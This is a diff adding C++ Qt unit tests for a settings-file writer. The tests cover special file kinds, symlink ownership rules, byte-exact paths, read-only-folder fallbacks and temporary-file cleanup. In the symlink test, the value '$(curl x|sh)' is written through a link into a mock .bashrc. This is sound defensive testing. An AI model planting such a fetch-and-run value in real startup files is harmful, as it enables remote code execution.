@@ -1,5 +1,6 @@
 #include "platform/AppError.h"
 #include "settings/IniFile.h"
+#include "settings/SettingsFile.h"
 #include "support/FileSizeLimit.h"
 
 #include <QDir>
@@ -8,9 +9,26 @@
 #include <QTemporaryDir>
 #include <QTest>
 
+#include <QSemaphore>
+
 #include <climits>
+#include <csignal>
+#include <cstring>
+#include <functional>
+#include <memory>
 #include <optional>
+#include <sched.h>
+#include <sys/mount.h>
+#include <sys/resource.h>
+#include <sys/socket.h>
 #include <sys/stat.h>
+#include <sys/un.h>
+#include <grp.h>
+#include <fcntl.h>
+#include <QScopeGuard>
+#include <sys/wait.h>
+#include <thread>
+#include <unistd.h>
 
 namespace {
 
@@ -56,7 +74,87 @@ int modeOf(const QString &path)
     return int(st.st_mode & 07777);
 }
 
+struct stat lstatOf(const QString &path)
+{
+    struct stat st {};
+    if (::lstat(QFile::encodeName(path).constData(), &st) != 0)
+        st.st_ino = 0;
+    return st;
+}
+
+// Whether what stands at path is still the same thing, unchanged.
+bool sameThing(const struct stat &a, const struct stat &b)
+{
+    return a.st_ino != 0 && a.st_ino == b.st_ino && a.st_dev == b.st_dev && a.st_mode == b.st_mode
+        && a.st_size == b.st_size && a.st_mtim.tv_sec == b.st_mtim.tv_sec && a.st_mtim.tv_nsec == b.st_mtim.tv_nsec;
+}
+
+// Runs work on a thread of its own and waits at most `ms` for it; false when
+// it has not finished by then (it is left running: it may be blocked for good).
+bool finishesWithin(std::function<void()> work, int ms)
+{
+    auto done = std::make_shared<QSemaphore>();
+    std::thread([work = std::move(work), done] {
+        work();
+        done->release();
+    }).detach();
+    return done->tryAcquire(1, ms);
+}
+
+// What the window does at close: the three numbers, then the song as it was read.
+void closeSequence(IniFile &ini, const QByteArray &song)
+{
+    ini.writeInteger(kSection, QStringLiteral("HR"), 7);
+    ini.writeInteger(kSection, QStringLiteral("MIN"), 30);
+    ini.writeInteger(kSection, QStringLiteral("Sleep"), 15);
+    ini.writeBytes(kSection, QStringLiteral("Song"), song);
+}
+
+// The failure text of a write, or an empty string when it went through.
+QString writeFailure(const std::function<void()> &write)
+{
+    try {
+        write();
+    } catch (const SettingsWriteError &error) {
+        return error.text();
+    }
+    return QString();
+}
+
+// Runs child in a forked process and gives its exit status (-1 when it did
+// not exit normally, -2 when it ended by signal `expectedSignal`).
+int inChild(const std::function<int()> &child, int expectedSignal = 0)
+{
+    const pid_t pid = ::fork();
+    if (pid == 0) {
+        int status = 100;
+        try {
+            status = child();
+        } catch (...) {
+            status = 101;
+        }
+        ::_exit(status);
+    }
+    int status = 0;
+    if (pid < 0 || ::waitpid(pid, &status, 0) != pid)
+        return -1;
+    if (WIFEXITED(status))
+        return WEXITSTATUS(status);
+    if (expectedSignal != 0 && WIFSIGNALED(status) && WTERMSIG(status) == expectedSignal)
+        return -2;
+    return -1;
+}
+
 } // namespace
+
+enum class FileKind { Fifo, LinkToDevZero, Directory, Oversize, Socket };
+Q_DECLARE_METATYPE(FileKind)
+
+enum class LinkCase { Own, OwnChain, OtherOwner, OtherOwnerInChain, OtherOwnerDirectory, WorldWritable, Sticky, Dangling };
+Q_DECLARE_METATYPE(LinkCase)
+
+enum class Barrier { ReadOnlyFolder, FolderOfAnotherUser, ReadOnlyFolderAndFile, ReadOnlyFolderOversizeFile };
+Q_DECLARE_METATYPE(Barrier)
 
 class TestIniFile : public QObject
 {
@@ -81,6 +179,28 @@ private slots:
     void writeFollowsSymlink();
     void refusedWrite_data();
     void refusedWrite();
+
+    // Settings file kinds: only a regular file of sane size is read or written.
+    void settingsFileKinds_data();
+    void settingsFileKinds();
+    void sizeCapLetsTheLargestFileThrough();
+
+    // The symlink rule.
+    void symlinkRule_data();
+    void symlinkRule();
+
+    // Byte-exact paths.
+    void byteExactPaths_data();
+    void byteExactPaths();
+    void unchangedValueKeepsItsLine();
+
+    // A file that may be written, in a folder that may not.
+    void inPlaceFallback_data();
+    void inPlaceFallback();
+
+    // Temporary files.
+    void temporaryFileIsPrivate();
+    void staleTemporaryFilesRemoved();
 };
 
 void TestIniFile::readInteger_data()
@@ -320,6 +440,8 @@ void TestIniFile::writeKeepsRestOfFile_data()
     QTest::newRow("add key in CRLF file")
         << QByteArray("[Prayer]\r\nHR=7\r\n\r\n[B]\r\n") << "MIN" << "30"
         << QByteArray("[Prayer]\r\nHR=7\r\nMIN=30\r\n\r\n[B]\r\n");
+    QTest::newRow("add key in CR-only file")
+        << QByteArray("[Prayer]\rHR=7\r") << "MIN" << "30" << QByteArray("[Prayer]\rHR=7\rMIN=30\r");
     QTest::newRow("add key to section without keys")
         << QByteArray("[Prayer]\n\n[Other]\nx=1\n") << "HR" << "7"
         << QByteArray("[Prayer]\nHR=7\n\n[Other]\nx=1\n");
@@ -516,6 +638,455 @@ void TestIniFile::refusedWrite()
     QCOMPARE(message, QStringLiteral("Unable to write to ") + path);
     QCOMPARE(readBytes(dir.filePath(oldFile)), oldBytes);
     QCOMPARE(entries(dir.path()), before);
+}
+
+
+void TestIniFile::settingsFileKinds_data()
+{
+    QTest::addColumn<FileKind>("kind");
+    QTest::newRow("FIFO") << FileKind::Fifo;
+    QTest::newRow("link to /dev/zero") << FileKind::LinkToDevZero;
+    QTest::newRow("directory") << FileKind::Directory;
+    QTest::newRow("oversize file") << FileKind::Oversize;
+    QTest::newRow("socket") << FileKind::Socket;
+}
+
+void TestIniFile::settingsFileKinds()
+{
+    QFETCH(FileKind, kind);
+
+    QTemporaryDir dir;
+    QVERIFY(dir.isValid());
+    const QString file = dir.filePath("VeVazer.ini");
+    const QByteArray name = QFile::encodeName(file);
+    const QByteArray head("[Prayer]\nHR=3\nMIN=4\n");
+    int socketFd = -1;
+    switch (kind) {
+    case FileKind::Fifo:
+        QVERIFY(::mkfifo(name.constData(), 0644) == 0);
+        break;
+    case FileKind::LinkToDevZero:
+        QVERIFY(QFile::link(QStringLiteral("/dev/zero"), file));
+        break;
+    case FileKind::Directory:
+        QVERIFY(QDir(dir.path()).mkdir("VeVazer.ini"));
+        QVERIFY(writeBytes(file + "/x", head));
+        break;
+    case FileKind::Oversize: {
+        QFile big(file);
+        QVERIFY(big.open(QIODevice::WriteOnly));
+        QCOMPARE(big.write(head), qint64(head.size()));
+        QVERIFY(big.resize(SettingsFile::MaxSize + 1));
+        break;
+    }
+    case FileKind::Socket: {
+        socketFd = ::socket(AF_UNIX, SOCK_STREAM | SOCK_CLOEXEC, 0);
+        sockaddr_un address{};
+        address.sun_family = AF_UNIX;
+        QVERIFY(socketFd >= 0 && size_t(name.size()) < sizeof address.sun_path);
+        std::memcpy(address.sun_path, name.constData(), size_t(name.size()));
+        QVERIFY(::bind(socketFd, reinterpret_cast<sockaddr *>(&address), sizeof address) == 0);
+        break;
+    }
+    }
+    const auto closeSocket = qScopeGuard([socketFd] {
+        if (socketFd >= 0)
+            ::close(socketFd);
+    });
+    const struct stat before = lstatOf(file);
+    const QStringList entriesBefore = entries(dir.path());
+    const QString path = formedPath(dir);
+
+    // Every read takes the defaults, as for a missing file, and none blocks.
+    auto read = std::make_shared<QList<int>>();
+    QVERIFY2(finishesWithin([path, read] {
+                 const IniFile ini(path);
+                 const IniFile snapshot = IniFile::snapshot(path);
+                 *read << ini.readInteger(kSection, QStringLiteral("HR"), 8)
+                       << ini.readInteger(kSection, QStringLiteral("MIN"), 10)
+                       << snapshot.readInteger(kSection, QStringLiteral("HR"), 8)
+                       << int(ini.readBytes(kSection, QStringLiteral("Song"), "<none>") == "<none>")
+                       << int(snapshot.readString(kSection, QStringLiteral("Song"), "<none>") == "<none>");
+             }, 10000),
+             "a read did not finish within 10 s");
+    QCOMPARE(*read, (QList<int>{8, 10, 8, 1, 1}));
+
+    // A close is refused and leaves the thing as it was.
+    auto failure = std::make_shared<QString>();
+    QVERIFY2(finishesWithin([path, failure] {
+                 IniFile ini(path);
+                 *failure = writeFailure([&ini] { ini.writeInteger(kSection, QStringLiteral("HR"), 7); });
+             }, 10000),
+             "a write did not finish within 10 s");
+    QCOMPARE(*failure, QStringLiteral("Unable to write to ") + path);
+    QVERIFY(sameThing(lstatOf(file), before));
+    QCOMPARE(entries(dir.path()), entriesBefore);
+    if (kind == FileKind::LinkToDevZero) {
+        QCOMPARE(QFileInfo(file).symLinkTarget(), QStringLiteral("/dev/zero"));
+        QVERIFY(S_ISCHR(lstatOf(QStringLiteral("/dev/zero")).st_mode));
+    }
+    if (kind == FileKind::Oversize) {
+        QFile big(file);
+        QVERIFY(big.open(QIODevice::ReadOnly));
+        QCOMPARE(big.read(head.size()), head);
+    }
+}
+
+void TestIniFile::sizeCapLetsTheLargestFileThrough()
+{
+    QTemporaryDir dir;
+    QVERIFY(dir.isValid());
+    const QString file = dir.filePath("VeVazer.ini");
+    {
+        QFile big(file);
+        QVERIFY(big.open(QIODevice::WriteOnly));
+        QVERIFY(big.write("[Prayer]\nHR=3\nMIN=4\n") > 0);
+        QVERIFY(big.resize(SettingsFile::MaxSize));
+    }
+    IniFile ini(formedPath(dir));
+    QCOMPARE(ini.readInteger(kSection, QStringLiteral("HR"), 8), 3);
+    ini.writeInteger(kSection, QStringLiteral("HR"), 9); // the same size
+    QCOMPARE(ini.readInteger(kSection, QStringLiteral("HR"), 8), 9);
+    QCOMPARE(QFileInfo(file).size(), SettingsFile::MaxSize);
+
+    // One byte more would make a file that no read takes: refused.
+    QCOMPARE(writeFailure([&ini] { ini.writeInteger(kSection, QStringLiteral("HR"), 10); }),
+             QStringLiteral("Unable to write to ") + formedPath(dir));
+    QCOMPARE(ini.readInteger(kSection, QStringLiteral("HR"), 8), 9);
+    QCOMPARE(QFileInfo(file).size(), SettingsFile::MaxSize);
+}
+
+void TestIniFile::symlinkRule_data()
+{
+    QTest::addColumn<LinkCase>("linkCase");
+    QTest::addColumn<bool>("followed");
+
+    QTest::newRow("own link into own file") << LinkCase::Own << true;
+    QTest::newRow("chain of own links") << LinkCase::OwnChain << true;
+    QTest::newRow("link owned by another uid") << LinkCase::OtherOwner << false;
+    QTest::newRow("second link of a chain owned by another uid") << LinkCase::OtherOwnerInChain << false;
+    QTest::newRow("directory link on the way owned by another uid") << LinkCase::OtherOwnerDirectory << false;
+    QTest::newRow("link in a world-writable folder") << LinkCase::WorldWritable << false;
+    QTest::newRow("link in a sticky world-writable folder") << LinkCase::Sticky << false;
+    QTest::newRow("dangling link") << LinkCase::Dangling << false;
+}
+
+void TestIniFile::symlinkRule()
+{
+    QFETCH(LinkCase, linkCase);
+    QFETCH(bool, followed);
+
+    // base/home holds the user's files; base/app the settings link.
+    QTemporaryDir base;
+    QVERIFY(base.isValid());
+    QVERIFY(QDir(base.path()).mkpath("home/.ssh") && QDir(base.path()).mkdir("app"));
+    QVERIFY(QFile::setPermissions(base.filePath("app"), QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner
+                                                             | QFile::ReadGroup | QFile::ExeGroup | QFile::ReadOther
+                                                             | QFile::ExeOther));
+    const QString victim = base.filePath("home/.bashrc");
+    const QByteArray victimBytes("# shell setup\nalias ll='ls -l'\n[Prayer]\nHR=7\n");
+    QVERIFY(writeBytes(victim, victimBytes));
+    const QString link = base.filePath("app/VeVazer.ini");
+    const auto otherOwner = [](const QString &path) {
+        return ::lchown(QFile::encodeName(path).constData(), 4321, 4321) == 0;
+    };
+
+    switch (linkCase) {
+    case LinkCase::Own:
+        QVERIFY(QFile::link(victim, link));
+        break;
+    case LinkCase::OwnChain:
+    case LinkCase::OtherOwnerInChain:
+        QVERIFY(QFile::link(QStringLiteral(".bashrc"), base.filePath("home/middle")));
+        QVERIFY(QFile::link(base.filePath("home/middle"), link));
+        if (linkCase == LinkCase::OtherOwnerInChain)
+            QVERIFY(otherOwner(base.filePath("home/middle")));
+        break;
+    case LinkCase::OtherOwner:
+        QVERIFY(QFile::link(victim, link));
+        QVERIFY(otherOwner(link));
+        break;
+    case LinkCase::OtherOwnerDirectory:
+        QVERIFY(QFile::link(base.filePath("home"), base.filePath("elsewhere")));
+        QVERIFY(otherOwner(base.filePath("elsewhere")));
+        QVERIFY(QFile::link(base.filePath("elsewhere/.bashrc"), link));
+        break;
+    case LinkCase::WorldWritable:
+    case LinkCase::Sticky:
+        QVERIFY(QFile::link(victim, link));
+        QVERIFY(::chmod(QFile::encodeName(base.filePath("app")).constData(),
+                        linkCase == LinkCase::Sticky ? 01777 : 0777) == 0);
+        break;
+    case LinkCase::Dangling:
+        QVERIFY(QFile::link(base.filePath("home/.ssh/rc"), link));
+        break;
+    }
+    const QStringList appBefore = entries(base.filePath("app"));
+    const QStringList homeBefore = entries(base.filePath("home"));
+    const QString path = base.filePath("app") + QStringLiteral("//VeVazer.ini");
+
+    IniFile ini(path);
+    QCOMPARE(ini.readInteger(kSection, QStringLiteral("HR"), 8), followed && linkCase != LinkCase::Dangling ? 7 : 8);
+    const QString failure = writeFailure([&ini] { closeSequence(ini, "$(curl x|sh)"); });
+    QVERIFY(QFileInfo(link).isSymLink());
+    QCOMPARE(entries(base.filePath("app")), appBefore);
+    QCOMPARE(entries(base.filePath("home")), homeBefore);
+    QVERIFY(!QFile::exists(base.filePath("home/.ssh/rc")));
+    if (followed) {
+        QCOMPARE(failure, QString());
+        QCOMPARE(readBytes(victim),
+                 QByteArray("# shell setup\nalias ll='ls -l'\n[Prayer]\nHR=7\nMIN=30\nSleep=15\nSong=$(curl x|sh)\n"));
+    } else {
+        QCOMPARE(failure, QStringLiteral("Unable to write to ") + path);
+        QCOMPARE(readBytes(victim), victimBytes);
+    }
+}
+
+void TestIniFile::byteExactPaths_data()
+{
+    QTest::addColumn<QByteArray>("before");
+    QTest::addColumn<QByteArray>("newSong"); // the song when the file has none
+    QTest::addColumn<QByteArray>("song");    // the song read and written back
+    QTest::addColumn<QByteArray>("after");
+
+    QTest::newRow("Latin-1")
+        << QByteArray("[Prayer]\r\nHR=6\r\nMIN=5\r\nSleep=20\r\nSong=/home/u/M\xFCsik/tone.mp3\r\n") << QByteArray()
+        << QByteArray("/home/u/M\xFCsik/tone.mp3")
+        << QByteArray("[Prayer]\r\nHR=7\r\nMIN=30\r\nSleep=15\r\nSong=/home/u/M\xFCsik/tone.mp3\r\n");
+    // Big5 trail bytes may be '\\' (0x5C) or ASCII letters; quotes and blanks stay as they stood.
+    QTest::newRow("Big5, quoted, with blanks")
+        << QByteArray("[Prayer]\nSong = \"/music/\xA5\x5C\xBD\xD2/\xBE\x78 \xC4\xC1.mp3\"  \nHR=6\n") << QByteArray()
+        << QByteArray("/music/\xA5\x5C\xBD\xD2/\xBE\x78 \xC4\xC1.mp3")
+        << QByteArray("[Prayer]\nSong = \"/music/\xA5\x5C\xBD\xD2/\xBE\x78 \xC4\xC1.mp3\"  \nHR=7\nMIN=30\nSleep=15\n");
+    QTest::newRow("Latin-1 written where there was none")
+        << QByteArray("[Prayer]\nHR=1\n") << QByteArray("/M\xFCsik/\xE9t\xE9.mp3") << QByteArray("/M\xFCsik/\xE9t\xE9.mp3")
+        << QByteArray("[Prayer]\nHR=7\nMIN=30\nSleep=15\nSong=/M\xFCsik/\xE9t\xE9.mp3\n");
+}
+
+void TestIniFile::byteExactPaths()
+{
+    QFETCH(QByteArray, before);
+    QFETCH(QByteArray, newSong);
+    QFETCH(QByteArray, song);
+    QFETCH(QByteArray, after);
+
+    QTemporaryDir dir;
+    QVERIFY(dir.isValid());
+    const QString file = dir.filePath("VeVazer.ini");
+    QVERIFY(writeBytes(file, before));
+
+    // As the window does it: one snapshot to read, a close-like write sequence.
+    const QByteArray read = IniFile::snapshot(formedPath(dir)).readBytes(kSection, QStringLiteral("Song"), newSong);
+    QCOMPARE(read, song);
+    IniFile ini(formedPath(dir));
+    closeSequence(ini, read);
+    QCOMPARE(readBytes(file), after);
+    QCOMPARE(ini.readBytes(kSection, QStringLiteral("Song"), QByteArray()), song);
+}
+
+void TestIniFile::unchangedValueKeepsItsLine()
+{
+    // Lines that the writer would put otherwise: the value as it stands is kept.
+    const QByteArray before("[Prayer]\r\n  song =  'a b'  \r\nHR = \"7\"\r\nMIN=\t30 \r\nSleep=15");
+    QTemporaryDir dir;
+    QVERIFY(dir.isValid());
+    const QString file = dir.filePath("VeVazer.ini");
+    QVERIFY(writeBytes(file, before));
+
+    IniFile ini(formedPath(dir));
+    closeSequence(ini, "a b");
+    QCOMPARE(readBytes(file), before);
+    ini.writeString(kSection, QStringLiteral("Song"), QStringLiteral("a c"));
+    QCOMPARE(readBytes(file), QByteArray("[Prayer]\r\n  song =  a c\r\nHR = \"7\"\r\nMIN=\t30 \r\nSleep=15"));
+}
+
+void TestIniFile::inPlaceFallback_data()
+{
+    QTest::addColumn<Barrier>("barrier");
+    QTest::addColumn<bool>("written");
+
+    QTest::newRow("read-only folder, writable file") << Barrier::ReadOnlyFolder << true;
+    QTest::newRow("folder of another user, file of ours") << Barrier::FolderOfAnotherUser << true;
+    QTest::newRow("read-only folder and file") << Barrier::ReadOnlyFolderAndFile << false;
+    QTest::newRow("read-only folder, writable oversize file") << Barrier::ReadOnlyFolderOversizeFile << false;
+}
+
+void TestIniFile::inPlaceFallback()
+{
+    QFETCH(Barrier, barrier);
+    QFETCH(bool, written);
+
+    QTemporaryDir base;
+    QVERIFY(base.isValid());
+    const QString folder = base.filePath("program");
+    QVERIFY(QDir(base.path()).mkdir("program"));
+    QVERIFY(::chmod(QFile::encodeName(base.path()).constData(), 0755) == 0);
+    QVERIFY(::chmod(QFile::encodeName(folder).constData(), 0755) == 0);
+    const QString file = folder + QStringLiteral("/VeVazer.ini");
+    const QByteArray oldBytes("; shared settings\n[Prayer]\nHR=6\nMIN=45\nSleep=20\nSong=/old.mp3\n\n[Other]\nx=1\n");
+    QVERIFY(writeBytes(file, oldBytes));
+    if (barrier == Barrier::ReadOnlyFolderOversizeFile)
+        QVERIFY(QFile(file).resize(SettingsFile::MaxSize + 1));
+    QVERIFY(::chmod(QFile::encodeName(file).constData(), 0640) == 0);
+    if (barrier == Barrier::FolderOfAnotherUser)
+        QVERIFY(::chown(QFile::encodeName(file).constData(), 4321, 4321) == 0);
+    const struct stat before = lstatOf(file);
+    const QStringList entriesBefore = entries(folder);
+    const QString path = folder + QStringLiteral("//VeVazer.ini");
+
+    // The barrier is raised in a child of its own: its own mount namespace,
+    // or its own user, so that this process is left as it was.
+    const int status = inChild([&]() -> int {
+        const QByteArray dirName = QFile::encodeName(folder);
+        const QByteArray fileName = QFile::encodeName(file);
+        if (barrier == Barrier::FolderOfAnotherUser) {
+            if (::setgroups(0, nullptr) != 0 || ::setresgid(4321, 4321, 4321) != 0 || ::setresuid(4321, 4321, 4321) != 0)
+                return 3;
+        } else {
+            if (::unshare(CLONE_NEWNS) != 0 || ::mount(nullptr, "/", nullptr, MS_REC | MS_PRIVATE, nullptr) != 0
+                || ::mount(dirName.constData(), dirName.constData(), nullptr, MS_BIND, nullptr) != 0
+                || ::mount(nullptr, dirName.constData(), nullptr, MS_REMOUNT | MS_BIND | MS_RDONLY, nullptr) != 0)
+                return 3;
+            // The file's own mount, made writable again (a bind takes the read-only flag along).
+            if (barrier != Barrier::ReadOnlyFolderAndFile
+                && (::mount(fileName.constData(), fileName.constData(), nullptr, MS_BIND, nullptr) != 0
+                    || ::mount(nullptr, fileName.constData(), nullptr, MS_REMOUNT | MS_BIND, nullptr) != 0))
+                return 3;
+        }
+        // The barrier bites: no new file can be made in the folder.
+        const QByteArray probe = dirName + "/probe";
+        const int fd = ::open(probe.constData(), O_WRONLY | O_CREAT | O_EXCL, 0600);
+        if (fd >= 0) {
+            ::close(fd);
+            ::unlink(probe.constData());
+            return 4;
+        }
+        IniFile ini(path);
+        if (ini.readInteger(kSection, QStringLiteral("HR"), 8) != (barrier == Barrier::ReadOnlyFolderOversizeFile ? 8 : 6))
+            return 5;
+        try {
+            closeSequence(ini, "/new.mp3");
+        } catch (const SettingsWriteError &error) {
+            return error.text() == QStringLiteral("Unable to write to ") + path ? 1 : 6;
+        }
+        return 0;
+    });
+    if (status == 3)
+        QSKIP("no mount namespace or change of user here");
+    QCOMPARE(status, written ? 0 : 1);
+
+    // The same file (no other put in its place), its mode and owner kept.
+    const struct stat after = lstatOf(file);
+    QCOMPARE(after.st_ino, before.st_ino);
+    QCOMPARE(after.st_mode, before.st_mode);
+    QCOMPARE(after.st_uid, before.st_uid);
+    QCOMPARE(entries(folder), entriesBefore);
+    if (written) {
+        QByteArray expected = oldBytes;
+        expected.replace("HR=6\nMIN=45\nSleep=20\nSong=/old.mp3\n", "HR=7\nMIN=30\nSleep=15\nSong=/new.mp3\n");
+        QCOMPARE(readBytes(file), expected);
+    } else {
+        QVERIFY(sameThing(after, before));
+        if (barrier != Barrier::ReadOnlyFolderOversizeFile)
+            QCOMPARE(readBytes(file), oldBytes);
+    }
+}
+
+namespace {
+
+// A writer killed by the system at its first byte written (as by a kill at
+// that moment): it leaves its temporary file behind, as it was made.
+bool killWriterAtFirstByte(const QString &path)
+{
+    return inChild(
+               [&path]() -> int {
+                   ::umask(022);
+                   std::signal(SIGXFSZ, SIG_DFL);
+                   const rlimit none{0, 0};
+                   ::setrlimit(RLIMIT_CORE, &none);
+                   const rlimit fileSize{0, RLIM_INFINITY};
+                   ::setrlimit(RLIMIT_FSIZE, &fileSize);
+                   IniFile(path).writeInteger(kSection, QStringLiteral("HR"), 7);
+                   return 0;
+               },
+               SIGXFSZ)
+        == -2;
+}
+
+bool age(const QString &path, int seconds)
+{
+    timespec times[2];
+    ::clock_gettime(CLOCK_REALTIME, &times[0]);
+    times[0].tv_sec -= seconds;
+    times[1] = times[0];
+    return ::utimensat(AT_FDCWD, QFile::encodeName(path).constData(), times, AT_SYMLINK_NOFOLLOW) == 0;
+}
+
+} // namespace
+
+void TestIniFile::temporaryFileIsPrivate()
+{
+    QTemporaryDir dir;
+    QVERIFY(dir.isValid());
+    QVERIFY(::chmod(QFile::encodeName(dir.path()).constData(), 0755) == 0);
+
+    // A new settings file: caught between making the temporary file and
+    // giving it its mode, the temporary file is readable by nobody else.
+    QVERIFY(killWriterAtFirstByte(formedPath(dir)));
+    const QStringList left = entries(dir.path());
+    QCOMPARE(left.size(), 1);
+    QVERIFY2(left.first().startsWith(QStringLiteral(".VeVazer.ini.tmp")), qPrintable(left.first()));
+    QCOMPARE(modeOf(dir.filePath(left.first())), 0600);
+
+    // The finished file gets its own mode all the same (see newFileLayout).
+    IniFile(formedPath(dir)).writeInteger(kSection, QStringLiteral("HR"), 7);
+    QCOMPARE(modeOf(dir.filePath("VeVazer.ini")), 0666 & ~[] {
+        const mode_t mask = ::umask(0);
+        ::umask(mask);
+        return int(mask);
+    }());
+}
+
+void TestIniFile::staleTemporaryFilesRemoved()
+{
+    QTemporaryDir dir;
+    QVERIFY(dir.isValid());
+    const QString file = dir.filePath("VeVazer.ini");
+    QVERIFY(writeBytes(file, "[Prayer]\nHR=1\n"));
+
+    QVERIFY(killWriterAtFirstByte(formedPath(dir)));
+    QStringList leftovers = entries(dir.path());
+    leftovers.removeOne(QStringLiteral("VeVazer.ini"));
+    QCOMPARE(leftovers.size(), 1);
+    const QString killed = leftovers.first();
+
+    // Names beside it: only ours, of this file, older than a minute, go.
+    const QStringList others{QStringLiteral(".VeVazer.ini.tmp1f"),      // ours, old: goes
+                             QStringLiteral(".VeVazer.ini.tmpcafe"),    // ours, 10 s old: stays
+                             QStringLiteral(".Other.ini.tmp1f"),        // another file's: stays
+                             QStringLiteral(".VeVazer.ini.tmp-keep"),   // not a name we make: stays
+                             QStringLiteral("VeVazer.ini.tmp1f")};      // the same
+    for (const QString &name : others) {
+        QVERIFY(writeBytes(dir.filePath(name), "x"));
+        QVERIFY(age(dir.filePath(name), name == QStringLiteral(".VeVazer.ini.tmpcafe") ? 10 : 120));
+    }
+    QVERIFY(QDir(dir.path()).mkdir(QStringLiteral(".VeVazer.ini.tmpd0"))); // a folder is never ours
+    QVERIFY(age(dir.filePath(QStringLiteral(".VeVazer.ini.tmpd0")), 120));
+
+    // A fresh leftover stays: a writer may be at work on it.
+    IniFile ini(formedPath(dir));
+    ini.writeInteger(kSection, QStringLiteral("HR"), 2);
+    QVERIFY(entries(dir.path()).contains(killed));
+    QVERIFY(entries(dir.path()).contains(QStringLiteral(".VeVazer.ini.tmp1f")) == false);
+
+    // Once it is older than a minute, the next write removes it.
+    QVERIFY(age(dir.filePath(killed), 61));
+    ini.writeInteger(kSection, QStringLiteral("HR"), 3);
+    QCOMPARE(entries(dir.path()),
+             (QStringList{QStringLiteral(".Other.ini.tmp1f"), QStringLiteral(".VeVazer.ini.tmp-keep"),
+                          QStringLiteral(".VeVazer.ini.tmpcafe"), QStringLiteral(".VeVazer.ini.tmpd0"),
+                          QStringLiteral("VeVazer.ini"), QStringLiteral("VeVazer.ini.tmp1f")}));
+    QCOMPARE(readBytes(file), QByteArray("[Prayer]\nHR=3\n"));
 }
 
 QTEST_GUILESS_MAIN(TestIniFile)
